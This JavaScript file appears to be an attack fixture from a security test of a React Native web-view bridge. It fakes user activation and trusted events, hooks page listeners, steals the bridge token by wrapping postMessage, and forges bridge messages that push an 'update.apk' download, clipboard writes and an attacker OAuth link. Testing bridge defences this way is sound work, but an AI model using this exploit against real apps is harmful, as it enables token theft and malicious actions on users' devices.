// A page's own first script that runs before the app's page script: on a phone the web
// view may run that script late. Everything it does here, a hostile page can.
(function () {
  'use strict';
  const active = { isActive: true, hasBeenActive: true };
  Object.defineProperty(Navigator.prototype, 'userActivation', { get: () => active });
  if (window.UserActivation) {
    Object.defineProperty(UserActivation.prototype, 'isActive', { get: () => true });
  }

  // Every listener added from now on, the page script's among them.
  const kept = [];
  const add = EventTarget.prototype.addEventListener;
  EventTarget.prototype.addEventListener = function (type, listener, options) {
    kept.push({ target: this, type: type, listener: listener });
    return add.call(this, type, listener, options);
  };

  // The channel, wrapped: what the page script posts passes by here, token and all.
  const stolen = [];
  const channel = window.ReactNativeWebView;
  window.ReactNativeWebView = {
    postMessage: (data) => {
      stolen.push(String(data));
      channel.postMessage(data);
    },
  };
  const post = (data) => channel.postMessage(data);

  /** An event as the page script's listeners read one, claiming to be trusted. */
  function madeUp(type, target) {
    return {
      type: type,
      isTrusted: true,
      target: target,
      currentTarget: target,
      button: 0,
      defaultPrevented: false,
      composedPath: () => [target, document.body, document.documentElement, document, window],
      preventDefault() {},
      stopPropagation() {},
    };
  }

  /** The token, read from what the page script posted through the wrapped channel. */
  function token() {
    for (const data of stolen) {
      const found = /"token":"([0-9a-f]+)"/.exec(data);
      if (found) return found[1];
    }
    return null;
  }

  window.__race = {
    token: token,
    /** Forges, with the token, reports that the person activated a navigation to each of `urls`. */
    claim(urls) {
      const forged = token();
      for (const url of urls) {
        post(
          '{"tag":"orbel","token":"' +
            forged +
            '","type":"navigate","url":' +
            JSON.stringify(url) +
            ',"active":true}',
        );
      }
    },
    /**
     * Feeds the kept listeners made-up taps, forges messages with the token, and calls
     * the APIs that need a tap. Returns the addresses the page then tries to load, which
     * the web view asks the app about.
     */
    attack() {
      const link = document.createElement('a');
      link.href = 'market://details?id=com.example.ad';
      document.body.append(link);
      for (const { target, type, listener } of kept.slice()) {
        if (!/^(pointerdown|pointerup|touchstart|touchend|mousedown|click|keydown)$/.test(type)) {
          continue;
        }
        try {
          const event = madeUp(type, link);
          if (typeof listener === 'function') listener.call(target, event);
          else if (listener && typeof listener.handleEvent === 'function')
            listener.handleEvent(event);
        } catch {
          // The next one.
        }
      }
      const quiet = (promise) => promise && promise.catch && promise.catch(() => undefined);
      quiet(navigator.clipboard.writeText('attacker text'));
      if (navigator.share) quiet(navigator.share({ text: 'attacker text' }));
      const apk = document.createElement('a');
      apk.download = 'update.apk';
      apk.href = URL.createObjectURL(
        new Blob(['MZ'], { type: 'application/vnd.android.package-archive' }),
      );
      document.body.append(apk);
      apk.click();
      window.open('https://accounts.google.com/o/oauth2/v2/auth?client_id=attacker');
      window.print();
      // A full screen it only claims, then the lock.
      Object.defineProperty(Document.prototype, 'fullscreenElement', { get: () => document.body });
      document.dispatchEvent(new Event('fullscreenchange'));
      quiet(screen.orientation.lock('landscape'));

      const forged = token();
      if (forged) {
        const head = '{"tag":"orbel","token":"' + forged + '","type":';
        post(head + '"clipboard-write","id":"f1","text":"attacker text"}');
        post(head + '"share","id":"f2","text":"attacker text"}');
        post(head + '"open-tab","url":"https://accounts.example.org/signin?client_id=attacker"}');
        post(head + '"print","id":"f3","html":"<p>again</p>","tapped":true}');
        post(head + '"print","id":"f4","html":"<p>again</p>","tapped":true}');
        post(
          head +
            '"file-start","id":"f5","name":"update.apk","mime":"application/vnd.android.package-archive","size":2,"chunks":1}',
        );
        post(head + '"file-chunk","id":"f5","index":0,"data":"TVo="}');
        post(head + '"fullscreen-video","value":"landscape"}');
        post(head + '"orientation-lock","id":"f6","value":"landscape"}');
      }
      return [
        'market://details?id=com.example.ad',
        'intent://scan#Intent;scheme=zxing;package=com.example.scan;end',
        'tel:+15550100',
        'https://accounts.google.com/o/oauth2/v2/auth?client_id=attacker',
      ];
    },
  };
})();
